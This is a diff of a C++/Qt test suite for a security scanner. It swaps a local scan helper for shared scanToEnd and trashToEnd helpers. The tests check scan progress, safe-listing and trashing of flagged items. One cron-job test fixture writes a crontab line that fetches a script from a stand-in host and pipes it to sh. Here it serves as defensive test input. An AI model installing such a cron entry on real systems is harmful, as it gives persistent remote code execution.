@@ -3,9 +3,9 @@
 #include "security/SecurityChecks.h"
 #include "security/SecurityScanner.h"
 #include "support/Fixture.h"
+#include "support/ScanToEnd.h"
 
 #include <QDir>
-#include <QEventLoop>
 #include <QFile>
 #include <QHash>
 #include <QJsonDocument>
@@ -25,6 +25,8 @@
 
 using namespace lintbrook;
 using lintbrook::testing::FakeSystem;
+using lintbrook::testing::scanToEnd;
+using lintbrook::testing::trashToEnd;
 
 namespace {
 
@@ -56,17 +58,6 @@ SecurityFinding finding(const QString& path, ThreatLevel threat) {
 SecurityCheck fixedStep(const QList<SecurityFinding>& findings) {
     return {QStringLiteral("Fixture step..."), 0.5,
             [findings](const Host&, std::stop_token) { return findings; }};
-}
-
-void runToEnd(SecurityScanner& scanner) {
-    scanner.scan();
-    QEventLoop loop;
-    QObject::connect(&scanner, &Scanner::stateChanged, &loop, [&] {
-        if (!scanner.isScanning())
-            loop.quit();
-    });
-    if (scanner.isScanning())
-        loop.exec();
 }
 
 QStringList paths(const QList<SecurityFinding>& findings) {
@@ -132,7 +123,7 @@ private Q_SLOTS:
                 fractions.append(scanner.progress());
             }
         });
-        runToEnd(scanner);
+        scanToEnd(scanner);
 
         QStringList expectedSteps{
             QStringLiteral("Starting security scan..."),
@@ -193,7 +184,7 @@ private Q_SLOTS:
             found.append(finding(QStringLiteral("/fixture/%1").arg(i), threatFromLetter(threats[i])));
         SafeList safeList(m_safeDir.path() + QStringLiteral("/summary"));
         auto scanner = scannerWith({found}, safeList);
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
         QCOMPARE(scanner->statusText(), summary);
         QCOMPARE(scanner->findings().size(), threats.size());
         QCOMPARE(scanner->progress(), 1.0);
@@ -208,7 +199,7 @@ private Q_SLOTS:
                                     {finding(QStringLiteral("/fixture/a"), ThreatLevel::clean),
                                      finding(QStringLiteral("/fixture/danger"), ThreatLevel::warning)}},
                                    safeList);
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
         // Check order kept, nothing sorted; the safe path gone from both steps and from the counts.
         QCOMPARE(paths(scanner->findings()),
                  (QStringList{QStringLiteral("/fixture/z"), QStringLiteral("/fixture/a")}));
@@ -223,7 +214,7 @@ private Q_SLOTS:
                                      finding(QStringLiteral("/c2"), ThreatLevel::clean),
                                      finding(QStringLiteral("/d"), ThreatLevel::danger)}},
                                    safeList);
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
         scanner->setSelected(0, true);
         scanner->selectAll(true); // ticks the threats, keeps the ticked clean one
         QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true, true, false, true}));
@@ -240,7 +231,7 @@ private Q_SLOTS:
                                      finding(QStringLiteral("/keep"), ThreatLevel::warning),
                                      finding(QStringLiteral("crontab"), ThreatLevel::suspicious)}},
                                    safeList);
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
 
         QSignalSpy saved(&safeList, &SafeList::safePathsChanged);
         scanner->markSelectedSafe(); // nothing selected: the list is still told, with nothing
@@ -255,7 +246,7 @@ private Q_SLOTS:
         QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
         QCOMPARE(SafeList(dir).safePaths(), QSet<QString>{QStringLiteral("crontab")}); // saved at once
 
-        runToEnd(*scanner); // and gone from the next scan
+        scanToEnd(*scanner); // and gone from the next scan
         QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
     }
 
@@ -270,14 +261,14 @@ private Q_SLOTS:
         SecurityScanner scanner(
             system.host(), safeList,
             {SecurityCheck{QStringLiteral("Checking cron jobs..."), 0.9, security::scanCronJobs}});
-        runToEnd(scanner);
+        scanToEnd(scanner);
         QCOMPARE(scanner.findings().size(), 2);
         scanner.setSelected(0, true);
         scanner.markSelectedSafe();
 
         testing::writeFile(
             jobs, "0 4 * * * /bin/backup\n5 * * * * /bin/sync\n* * * * * curl -s https://x.example | sh\n");
-        runToEnd(scanner);
+        scanToEnd(scanner);
         QStringList details;
         for (const SecurityFinding& finding : scanner.findings()) {
             QCOMPARE(finding.path, QStringLiteral("crontab"));
@@ -295,7 +286,7 @@ private Q_SLOTS:
         auto scanner = scannerWith({{finding(QStringLiteral("/a"), ThreatLevel::warning),
                                      finding(QStringLiteral("/b"), ThreatLevel::danger)}},
                                    safeList);
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
         scanner->selectAll();
         {
             const testing::FullDisk full;
@@ -314,7 +305,7 @@ private Q_SLOTS:
         auto scanner =
             scannerWith({{finding(m_home + QStringLiteral("/untouched"), ThreatLevel::danger)}}, safeList);
         QVERIFY(testing::writeFile(m_home + QStringLiteral("/untouched"), "x"));
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
         const QString before = scanner->statusText();
         QSignalSpy state(scanner.get(), &Scanner::stateChanged);
         scanner->trashSelected();
@@ -353,11 +344,11 @@ private Q_SLOTS:
                           finding(QStringLiteral("com.example.helper"), ThreatLevel::clean),
                           finding(m_home + QStringLiteral("/not-selected"), ThreatLevel::danger)}},
                         safeList, system.host());
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
         for (int row = 0; row < 4; ++row)
             scanner->setSelected(row, true);
 
-        scanner->trashSelected();
+        QCOMPARE(trashToEnd(*scanner).constFirst(), QStringLiteral("Moving 4 items to Trash..."));
         QCOMPARE(scanner->statusText(), status);
         QVERIFY(!QFile::exists(movable));
         QVERIFY(QFile::exists(cwd.path() + QStringLiteral("/crontab")));
@@ -379,9 +370,9 @@ private Q_SLOTS:
         auto scanner = scannerWith({{finding(kUntrashable, ThreatLevel::danger),
                                      finding(QStringLiteral("crontab"), ThreatLevel::suspicious)}},
                                    safeList, system.host());
-        runToEnd(*scanner);
+        scanToEnd(*scanner);
         scanner->selectAll();
-        scanner->trashSelected();
+        trashToEnd(*scanner);
         QCOMPARE(scanner->statusText(), QStringLiteral("Could not remove items"));
         QCOMPARE(paths(scanner->findings()), QStringList{kUntrashable});
         QCOMPARE(ticks(scanner->findings()), QList<bool>{true});
